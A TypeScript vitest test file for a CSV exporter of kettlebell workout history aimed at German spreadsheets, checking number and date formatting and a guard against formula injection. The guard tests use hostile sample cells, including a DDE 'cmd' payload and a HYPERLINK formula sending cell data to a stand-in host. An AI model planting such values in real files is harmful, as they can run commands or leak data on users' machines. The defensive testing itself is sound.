import { describe, expect, it } from "vitest";
import { sqlInteger, sqlReal, sqlText, type RowForm, type SqlValue } from "../models/sql-value";
import { CSV_HEADERS, historyCsv } from "./history-csv";

const HEADER =
  "Datum;Sätze;Wiederholungen pro Satz;Linke Kettlebell (kg);Rechte Kettlebell (kg);Dauer (s);" +
  "Dauer (h:mm:ss);Volumen (kg);Programm;Block Tag";

/** Where each stored column lands in the file. */
const HEADER_OF: Readonly<Record<string, string>> = {
  date: "Datum",
  sets: "Sätze",
  repsPerSet: "Wiederholungen pro Satz",
  weightLeft: "Linke Kettlebell (kg)",
  weightRight: "Rechte Kettlebell (kg)",
  duration: "Dauer (s)",
  program: "Programm",
  blockDay: "Block Tag",
};

/** A stored row whose `column` holds `value`, every other column a plain value. */
function rowWith(column: string, value: SqlValue): RowForm {
  const row: [string, SqlValue][] = [
    ["id", sqlInteger(1)],
    ["date", sqlText("2024-03-05T18:07:09.120")],
    ["sets", sqlInteger(10)],
    ["weightLeft", sqlReal(16)],
    ["weightRight", sqlReal(12.5)],
    ["repsPerSet", sqlInteger(6)],
    ["duration", sqlInteger(1200)],
    ["program", sqlText("ksk_1.0")],
    ["blockDay", sqlInteger(2)],
  ];
  return row.map(([name, old]) => [name, name === column ? value : old] as const);
}

/** The cells of the export of a single row, by header. */
function exportedRow(column: string, value: SqlValue): Record<string, string> {
  const lines = historyCsv([rowWith(column, value)]).split("\r\n");
  expect(lines[0]).toBe(`\uFEFF${HEADER}`);
  const cells = (lines[1] ?? "").split(";");
  expect(cells).toHaveLength(CSV_HEADERS.length);
  return Object.fromEntries(CSV_HEADERS.map((header, i) => [header, cells[i] ?? ""]));
}

/** The one cell of `column` in the export of a single row. */
function exportedCell(column: string, value: SqlValue): string {
  return exportedRow(column, value)[HEADER_OF[column] ?? column] ?? "";
}

describe("the history as CSV for a German spreadsheet", () => {
  it("writes the date with seconds, numbers with a decimal comma, the duration as seconds and as a time", () => {
    expect(exportedRow("id", sqlInteger(1))).toEqual({
      Datum: "05.03.2024 18:07:09",
      Sätze: "10",
      "Wiederholungen pro Satz": "6",
      "Linke Kettlebell (kg)": "16",
      "Rechte Kettlebell (kg)": "12,5",
      "Dauer (s)": "1200",
      "Dauer (h:mm:ss)": "0:20:00",
      "Volumen (kg)": "1710",
      Programm: "ksk_1.0",
      "Block Tag": "2",
    });
  });

  it.each([
    {
      what: "hours kept",
      column: "duration",
      value: sqlInteger(3661),
      header: "Dauer (h:mm:ss)",
      cell: "1:01:01",
    },
    {
      what: "past a day",
      column: "duration",
      value: sqlInteger(90_000),
      header: "Dauer (h:mm:ss)",
      cell: "25:00:00",
    },
    {
      what: "no time for a negative",
      column: "duration",
      value: sqlInteger(-5),
      header: "Dauer (h:mm:ss)",
      cell: "",
    },
    {
      what: "volume to the hundredth",
      column: "weightLeft",
      value: sqlReal(10.255),
      header: "Volumen (kg)",
      cell: "1365,3",
    },
    {
      what: "no volume for an overflow",
      column: "weightLeft",
      value: sqlReal(1e308),
      header: "Volumen (kg)",
      cell: "",
    },
    {
      what: "no volume for a text",
      column: "sets",
      value: sqlText("zehn"),
      header: "Volumen (kg)",
      cell: "",
    },
    {
      what: "an infinite weight",
      column: "weightRight",
      value: sqlReal(Infinity),
      header: "Rechte Kettlebell (kg)",
      cell: "",
    },
    {
      what: "a microsecond date",
      column: "date",
      value: sqlText("2024-03-06T18:00:00.000456"),
      header: "Datum",
      cell: "06.03.2024 18:00:00",
    },
    {
      what: "an unreadable date, as stored",
      column: "date",
      value: sqlText("gestern"),
      header: "Datum",
      cell: "gestern",
    },
    {
      what: "an older row's program",
      column: "program",
      value: { kind: "null" } as const,
      header: "Programm",
      cell: "brimvel_1.0",
    },
    {
      what: "an older row's block day",
      column: "blockDay",
      value: { kind: "null" } as const,
      header: "Block Tag",
      cell: "1",
    },
  ])("$what: $header reads $cell", ({ column, value, header, cell }) => {
    expect(exportedRow(column, value)[header]).toBe(cell);
  });
});

describe("the history as CSV: no cell is a formula", () => {
  it.each([
    { what: "a formula", text: "=1+1", cell: "'=1+1" },
    { what: "a plus sign", text: "+cmd|' /C calc'!A0", cell: "'+cmd|' /C calc'!A0" },
    { what: "a minus sign", text: "-2+3", cell: "'-2+3" },
    { what: "an at sign", text: "@SUM(1+1)", cell: "'@SUM(1+1)" },
    { what: "a tab", text: "\t=1+1", cell: "'\t=1+1" },
    { what: "a minus sign on a number-like text", text: "-1", cell: "'-1" },
    { what: "a plain program", text: "brimvel_1.0", cell: "brimvel_1.0" },
    { what: "an equals sign later on", text: "ksk=1", cell: "ksk=1" },
    { what: "an empty text", text: "", cell: "" },
  ])("a program text starting with $what: $cell", ({ text, cell }) => {
    expect(exportedCell("program", sqlText(text))).toBe(cell);
  });

  it.each([
    {
      what: "a formula that must be quoted too",
      text: '=HYPERLINK("http://example.invalid/?d="&A1;"Klick")',
      line: `"'=HYPERLINK(""http://example.invalid/?d=""&A1;""Klick"")"`,
    },
    { what: "a carriage return first", text: "\r=1+1", line: `"'\r=1+1"` },
  ])("the apostrophe goes inside the quotes: $what", ({ text, line }) => {
    const csv = historyCsv([rowWith("program", sqlText(text))]);
    expect(csv.endsWith(`;${line};2\r\n`)).toBe(true);
  });

  it.each([
    { what: "a negative integer count", column: "sets", value: sqlInteger(-1), cell: "-1" },
    { what: "a negative real weight", column: "weightLeft", value: sqlReal(-2.5), cell: "-2,5" },
    { what: "a negative whole real", column: "weightRight", value: sqlReal(-16), cell: "-16" },
    { what: "a text in a number column", column: "sets", value: sqlText("-1"), cell: "'-1" },
    { what: "a formula in the date", column: "date", value: sqlText("=NOW()"), cell: "'=NOW()" },
    { what: "an at sign in the block day", column: "blockDay", value: sqlText("@A1"), cell: "'@A1" },
  ])("numbers stay numbers, texts in any column are guarded: $what", ({ column, value, cell }) => {
    expect(exportedCell(column, value)).toBe(cell);
  });
});
